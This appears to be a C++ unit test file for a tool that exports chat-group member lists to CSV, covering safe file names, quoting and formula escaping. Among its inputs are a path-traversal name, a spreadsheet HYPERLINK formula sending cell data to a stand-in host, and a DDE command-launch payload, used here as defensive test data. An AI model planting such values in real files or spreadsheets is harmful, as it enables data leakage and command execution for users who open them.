// File and folder names, the members file (byte for byte, and read back by
// the members-file reader of the imports) and the listing filter.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <sstream>

#include <unistd.h>

#include "export_cmd/export_cmd.hpp"
#include "friends/members_file.hpp"
#include "runtime/time.hpp"
#include "support/files.hpp"
#include "support/temp_dir.hpp"

namespace {

using records::GroupMember;

// Makes the decoded record, where the page tests use a helper of the same name for JSON. An id
// left out is nullopt here, not an empty string.
GroupMember member(std::optional<std::string> uid, std::string name, std::string role = "member", bool me = false,
                   bool is_friend = false, std::optional<std::string> avatar = std::nullopt) {
  GroupMember m;
  m.uid = std::move(uid);
  m.name = std::move(name);
  m.role = std::move(role);
  m.me = me;
  m.is_friend = is_friend;
  m.avatar = std::move(avatar);
  return m;
}

// What can be read from the table: a run of refused characters becomes one "_", so "a !?! b" gives
// "a _ b", while an underscore already in the text stays and "a_!b" gives "a__b". Spaces, dots and
// underscores at the ends are stripped but hyphens are not. If nothing is left, the name is
// "conversation".
TEST(SafeFilePart, Table) {
  // One character over the limit of 60, so exactly one is cut.
  const std::string sixty_one(61, 'a');
  const struct {
    std::string in, out;
  } cases[] = {
      {"Nhóm Bán Hàng 2024!!!", "Nhóm Bán Hàng 2024"},
      {"CLB: Yêu/Thích", "CLB_ Yêu_Thích"},
      {"...", "conversation"},
      {"🎉🎉", "conversation"},
      {"", "conversation"},
      {"a_!b", "a__b"},
      {"a !?! b", "a _ b"},
      {"-x-", "-x-"},
      {"  abc.  ", "abc"},
      {sixty_one, std::string(60, 'a')},
      {"a\tb\nc", "a_b_c"},
      {std::string("a\0b", 3), "a_b"},
      {"Ⅻ ²", "Ⅻ ²"},  // letter numbers and other numbers stay
      {std::string("\xff\xfe") + "x", "x"},
      // nothing that leaves the chosen folder
      {"..", "conversation"},
      {"../../etc/passwd", "etc_passwd"},
      {"/", "conversation"},
      {"a\\..\\b", "a_.._b"},
  };
  for (const auto& c : cases) EXPECT_EQ(export_cmd::safe_file_part(c.in), c.out) << c.in;
  // the cut comes after the stripping, so a cut text may end in a dot
  EXPECT_EQ(export_cmd::safe_file_part(std::string(59, 'b') + ".c"), std::string(59, 'b') + ".");
}

TEST(Names, StampAndMembersFileName) {
  // The 59 seconds are dropped, not rounded up, so the stamp stays at 0905.
  const auto t = runtime::unix_from_civil(2025, 3, 7, 9, 5, 59, runtime::kVnOffsetSecs);
  EXPECT_EQ(export_cmd::stamp(t), "2025-03-07_0905");
  // 23:59 UTC is already the next day at UTC+7
  EXPECT_EQ(export_cmd::stamp(runtime::unix_from_civil(2025, 12, 31, 23, 59, 0, 0)), "2026-01-01_0659");
  // The group name is cleaned before it is joined to the folder, so its "/" cannot start a
  // subfolder.
  EXPECT_EQ(export_cmd::members_file_name("/out/dir", "Nhóm: A/B", t),
            std::filesystem::path("/out/dir/members_Nhóm_ A_B_2025-03-07_0905.csv"));
  EXPECT_EQ(export_cmd::members_file_name("/o", "!!!", t).filename(), "members_conversation_2025-03-07_0905.csv");
}

// The file starts with the UTF-8 byte order mark and its lines end in CRLF.
constexpr std::string_view kHead = "\xEF\xBB\xBFSTT,Tên,User ID,Vai trò,Bạn bè,Ghi chú,Nhóm,Nhóm ID,Avatar\r\n";

TEST(MembersCsv, EmptyListIsTheHeaderOnly) {
  const auto csv = export_cmd::members_csv("G", "g1", {});
  EXPECT_EQ(csv, kHead);
  // Counted in bytes: 3 for the mark, 2 for the line end, and the accented letters take two or
  // three each.
  EXPECT_EQ(csv.size(), 71u);
}

// A cell is quoted when it holds a comma, a quote, a semicolon or a line break, and quotes inside
// it are doubled. Spaces at the ends of a name are kept without quoting.
TEST(MembersCsv, CellsRolesNotesAndQuoting) {
  // Roles match exactly, so "Owner" and "moderator" both fall back to the plain member label. Rows
  // 5 and 6 both lack a name, but only row 6 gets the id-only note, because the account's own note
  // goes first.
  const std::vector<GroupMember> rows = {
      member("100000001", "Anh, Em", "owner", false, true, "https://a/x.jpg?a=1,2"),
      member("100000002", "Nói \"to\"", "admin"),
      member("100000003", "a;b", "Owner"),
      member(std::nullopt, " cách ", "member", false, true),
      member("100000005", "", "member", true),
      member("100000006", "", "moderator"),
      member("100000007", "dòng\r\nhai\tx"),
  };
  const std::string want = std::string(kHead) +
                           "1,\"Anh, Em\",100000001,Trưởng nhóm,Có,,\"Nhóm \"\"X\"\"\",g9,\"https://a/x.jpg?a=1,2\"\r\n"
                           "2,\"Nói \"\"to\"\"\",100000002,Phó nhóm,Không,,\"Nhóm \"\"X\"\"\",g9,\r\n"
                           "3,\"a;b\",100000003,Thành viên,Không,,\"Nhóm \"\"X\"\"\",g9,\r\n"
                           "4, cách ,,Thành viên,Có,,\"Nhóm \"\"X\"\"\",g9,\r\n"
                           "5,,100000005,Thành viên,Không,Tôi,\"Nhóm \"\"X\"\"\",g9,\r\n"
                           "6,,100000006,Thành viên,Không,Chỉ có ID (Zalo không hiện tên),\"Nhóm \"\"X\"\"\",g9,\r\n"
                           "7,\"dòng\r\nhai\tx\",100000007,Thành viên,Không,,\"Nhóm \"\"X\"\"\",g9,\r\n";
  EXPECT_EQ(export_cmd::members_csv("Nhóm \"X\"", "g9", rows), want);
}

TEST(MembersCsv, WrittenFileReadsBackThroughTheImport) {
  // The process id is part of the folder name, so two test runs at the same time do not share it.
  const auto dir = std::filesystem::temp_directory_path() / ("quorvane-members-" + std::to_string(::getpid()));
  std::filesystem::create_directories(dir);
  const auto path = dir / "m.csv";
  // If the write did not replace the whole file, the tail of this longer text would remain and the
  // byte comparison below would fail.
  std::ofstream(path) << "old content that is longer than the new file, to be replaced";
  const std::vector<GroupMember> rows = {
      member("200000001", "Bạn, Thân", "member", false, true),
      member("200000002", "Chính Tôi", "admin", true, true),
      member("200000003", ""),
  };
  // The comma in the group name forces a quoted cell, which the reader has to undo.
  ASSERT_TRUE(export_cmd::write_members_csv(path, "Nhóm, Một", "g777", rows).has_value());
  std::stringstream bytes;
  bytes << std::ifstream(path, std::ios::binary).rdbuf();
  EXPECT_EQ(bytes.str(), export_cmd::members_csv("Nhóm, Một", "g777", rows));

  auto read = friends::read_members_csv(path.string());
  ASSERT_TRUE(read.has_value()) << read.error();
  EXPECT_EQ(read->group_name, "Nhóm, Một");
  EXPECT_EQ(read->group_id, "g777");
  ASSERT_EQ(read->rows.size(), 3u);
  EXPECT_EQ(read->rows[0], (friends::MemberRow{"200000001", "Bạn, Thân", true, false}));
  // The last flag marks the account itself. The file has no column for it, so it can only come
  // back through the note cell.
  EXPECT_EQ(read->rows[1], (friends::MemberRow{"200000002", "Chính Tôi", true, true}));
  // The id-only note must not come back as a name; the name stays empty.
  EXPECT_EQ(read->rows[2], (friends::MemberRow{"200000003", "", false, false}));

  // a folder in place of the file: the system's message
  auto bad = export_cmd::write_members_csv(dir, "x", "g", rows);
  ASSERT_FALSE(bad.has_value());
  EXPECT_FALSE(bad.error().empty());
  std::filesystem::remove_all(dir);
}

TEST(Names, FourByteLettersFitTheFileSystemsLimit) {
  // The fixed text around the name takes 28 bytes: 8 for "members_", 16 for the stamp with its
  // underscore and 4 for ".csv". That leaves 227 of 255.
  const auto t = runtime::unix_from_civil(2025, 3, 7, 9, 5, 0, runtime::kVnOffsetSecs);
  const std::string letter = "\xF0\x9D\x90\x80"; // U+1D400, a letter of four bytes
  std::string name;
  for (int i = 0; i < 60; ++i) name += letter;
  // safe_file_part counts characters and lets all 60 through, so the byte limit has to be kept by
  // members_file_name.
  ASSERT_EQ(export_cmd::safe_file_part(name), name); // 60 characters, 240 bytes
  const std::string file = export_cmd::members_file_name("/o", name, t).filename().string();
  EXPECT_LE(file.size(), 255u);
  // as many whole letters as fit beside "members_", "_{stamp}" and ".csv"
  std::string kept;
  // 56 letters are 224 bytes and fit into the 227; a 57th would need 228.
  for (int i = 0; i < 56; ++i) kept += letter;
  EXPECT_EQ(file, "members_" + kept + "_2025-03-07_0905.csv");
  // The second argument is the number of bytes the rest of the name takes. Here 4 remain, and "ab"
  // with the whole letter would need 6, so the letter goes entirely.
  EXPECT_EQ(export_cmd::fitted_part("ab" + letter, 251), "ab"); // never half a letter
}

TEST(MembersCsv, AFailedWriteKeepsTheEarlierFileAndLeavesNoTemporaryFile) {
  const auto dir = support::fresh_dir("members-cap");
  const auto path = dir / "members_Nhóm_2025-03-07_0905.csv";
  std::vector<GroupMember> rows;
  for (int i = 0; i < 2000; ++i)
    rows.push_back(member(std::to_string(100000000 + i), "Thành viên " + std::to_string(i), "member", false, false,
                          "https://s120-ava-talk.zadn.vn/a/b/c/" + std::to_string(i) + ".jpg"));
  // The braces make a vector from the two iterators, that is the first 100 rows. It is written
  // before the cap is in force.
  ASSERT_TRUE(export_cmd::write_members_csv(path, "Nhóm", "g1", {rows.begin(), rows.begin() + 100}));
  const std::string earlier = support::read_file(path);
  {
    // The cap applies inside this block only, so the files are read back without it.
    support::FileSizeCap cap(20480);
    auto r = export_cmd::write_members_csv(path, "Nhóm", "g1", rows);
    ASSERT_FALSE(r);
    // The bare system text. The export command puts "ghi csv: " in front of it.
    EXPECT_EQ(r.error(), "File too large");
  }
  EXPECT_EQ(support::read_file(path), earlier);
  EXPECT_EQ(support::entries(dir), (std::vector<std::string>{path.filename().string()}));
  std::filesystem::remove_all(dir);
}

// A cell that a spreadsheet would take for a formula gets a leading apostrophe, and the reader
// takes it off again. Both sides have to agree on when it is added, or names would change on the
// way through.
TEST(MembersCsv, FormulaLikeCellsStayTextAndReadBackUnchanged) {
  // The last three test the border of the rule. "'=1+1" already has an apostrophe and gets a
  // second, or reading it back would lose the first. "'Lan" and "Lan=1" start no formula and stay
  // as they are.
  const std::vector<std::string> names = {
      "=HYPERLINK(\"http://evil.test/?\"&A1,\"Bấm\")", "+84 912 345 678", "-Lan-", "@Lan", "'=1+1", "'Lan", "Lan=1",
  };
  std::vector<GroupMember> rows;
  for (std::size_t i = 0; i < names.size(); ++i)
    rows.push_back(member(std::to_string(300000000 + i), names[i], "member", false, i % 2 == 0));
  // The group name and id are given formula-like text too, since they come from outside just as
  // the names do.
  const std::string csv = export_cmd::members_csv("=cmd|' /C calc'!A0", "@g1", rows);
  // no cell of the file starts a formula
  EXPECT_NE(csv.find("\r\n1,\"'=HYPERLINK(\"\"http://evil.test/?\"\"&A1,\"\"Bấm\"\")\",300000000,"), std::string::npos)
      << csv;
  EXPECT_NE(csv.find(",'=cmd|' /C calc'!A0,'@g1,"), std::string::npos) << csv;
  EXPECT_NE(csv.find("\r\n3,'-Lan-,"), std::string::npos) << csv;
  EXPECT_NE(csv.find("\r\n5,''=1+1,"), std::string::npos) << csv;
  EXPECT_NE(csv.find("\r\n6,'Lan,"), std::string::npos) << csv;

  const auto dir = support::fresh_dir("members-formula");
  const auto path = dir / "m.csv";
  ASSERT_TRUE(export_cmd::write_members_csv(path, "=cmd|' /C calc'!A0", "@g1", rows));
  auto read = friends::read_members_csv(path.string());
  ASSERT_TRUE(read.has_value()) << read.error();
  EXPECT_EQ(read->group_name, "=cmd|' /C calc'!A0");
  EXPECT_EQ(read->group_id, "@g1");
  ASSERT_EQ(read->rows.size(), names.size());
  // The friend marks alternate by index, so a row read back in the wrong place would show up.
  for (std::size_t i = 0; i < names.size(); ++i) {
    EXPECT_EQ(read->rows[i].name, names[i]);
    EXPECT_EQ(read->rows[i].uid, std::to_string(300000000 + i));
    EXPECT_EQ(read->rows[i].is_friend, i % 2 == 0);
  }
  std::filesystem::remove_all(dir);
}

TEST(MembersToRows, KeepsNamedMembersWithIdsButNotTheAccount) {
  const std::vector<GroupMember> in = {
      member("1", "A"), member(std::nullopt, "B"), member("3", ""), member("4", "D", "admin", true),
      member("5", "E", "owner", false, true, "https://a"),
  };
  // Only the first and last remain: the second has no id, the third no name, and the fourth is the
  // account's own row.
  EXPECT_EQ(export_cmd::members_to_rows(in), (std::vector<GroupMember>{in[0], in[4]}));
  EXPECT_TRUE(export_cmd::members_to_rows({member(std::nullopt, "x")}).empty());
}

} // namespace
